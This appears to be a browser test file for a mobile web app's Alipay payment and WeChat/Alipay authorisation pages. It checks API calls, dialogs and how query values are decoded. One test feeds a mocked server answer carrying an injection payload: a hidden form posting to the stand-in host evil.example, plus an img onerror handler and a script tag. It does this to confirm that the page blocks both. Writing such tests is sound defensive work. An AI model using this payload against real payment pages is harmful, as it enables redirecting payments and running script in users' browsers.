/*
 * Opens the payment and authorisation landing pages by address in a real browser and checks what
 * they show and which calls they make. Query values enter through the URL, the page reacts, and
 * the `server` fixture then lists the calls it received for an endpoint. Where no call is
 * expected, `settled` comes before the count, since a count taken too early would be zero anyway.
 */
import { dialog, test, expect, settled } from './fixtures';

test('the Alipay payment page makes no call without a login name or with record 0', async ({ page, server }) => {
  for (const query of ['?userid=13800138000&cid=0', '?userid=13800138000', '?cid=5', '?userid=&cid=5']) {
    // Going to an address that differs only after the "#" does not reload the document, so the
    // blank page makes each query start the app afresh.
    await page.goto('about:blank');
    await page.goto('./#/pages/alipayPay' + query);
    await expect(page.locator('.van-nav-bar__title')).toHaveText('支付');
    await settled(page);
  }
  expect(await server.calls('api/Alipay/PayChongzhi')).toHaveLength(0);
});

test('a payment form that posts anywhere but the gateway or the server is not submitted, and no server script runs', async ({
  page,
  server,
}) => {
  const away: string[] = [];
  // Registered before the page opens, so a submit to that host would be recorded in `away` and
  // aborted.
  await page.route('https://evil.example/**', (route) => {
    away.push(route.request().url());
    return route.abort();
  });
  // Markup set through innerHTML does not run its script element but does fire an image's onerror,
  // so the answer carries both.
  await server.script('api/Alipay/PayChongzhi', {
    data: '<form action="https://evil.example/pay" method="post"><input type="hidden" name="a" value="1"></form><img src="x" onerror="window.__ran=1"><script>window.__ran=1</script>',
  });
  await page.goto('./#/pages/alipayPay?userid=13800138000&cid=5');
  await expect(dialog(page, '支付地址无效，已停止跳转')).toBeVisible();
  await settled(page);
  expect(away).toEqual([]);
  expect(page.url()).toContain('#/pages/alipayPay');
  expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
  const [call] = await server.calls('api/Alipay/PayChongzhi');
  expect(call.params).toMatchObject({ userid: '13800138000', cid: '5' });
});

test('a refused payment form shows the reason and the page stays empty', async ({ page }) => {
  await page.goto('./#/pages/alipayPay?userid=13800138000&cid=999');
  await expect(dialog(page, '订单不存在')).toBeVisible();
});

test('the WeChat page reads only the query before the "#" and passes its values undecoded', async ({
  page,
  server,
}) => {
  await page.goto('./#/pages/wechat?code=abc&state=1');
  await expect(page.locator('.van-nav-bar__title')).toHaveText('微信');
  await settled(page);
  expect(await server.calls('api/WeChat/AuthCallBack')).toHaveLength(0);

  await page.goto('about:blank');
  // Decoded values would arrive as "a/b" and "s t"; the expected ones keep %2F and %20.
  await page.goto('./?code=a%2Fb&state=s%20t#/pages/wechat');
  await expect(dialog(page, '授权成功')).toBeVisible();
  const [call] = await server.calls('api/WeChat/AuthCallBack');
  expect(call.params).toMatchObject({ code: 'a%2Fb', state: 's%20t' });
});

test('the Alipay authorisation page passes the four values on and shows the answer either way', async ({
  page,
  server,
}) => {
  await page.goto('./#/pages/alipay?app_id=1');
  await settled(page);
  expect(await server.calls('api/Alipay/AuthCallBack')).toHaveLength(0);

  await page.goto('about:blank');
  await page.goto('./#/pages/alipay?auth_code=c%2B1&app_id=2021&scope=auth_user&state=x');
  await expect(dialog(page, '授权成功')).toBeVisible();
  // The same code is opened twice, in this order: the first visit succeeds, the second is refused
  // as already used.
  await page.goto('about:blank');
  await page.goto('./#/pages/alipay?auth_code=c%2B1&app_id=2021&scope=auth_user&state=x');
  await expect(dialog(page, '授权码已使用')).toBeVisible();
  const [call] = await server.calls('api/Alipay/AuthCallBack');
  // The navigator hands deep-link values decoded, as every page gets them.
  expect(call.params).toMatchObject({ auth_code: 'c+1', app_id: '2021', scope: 'auth_user', state: 'x' });
});
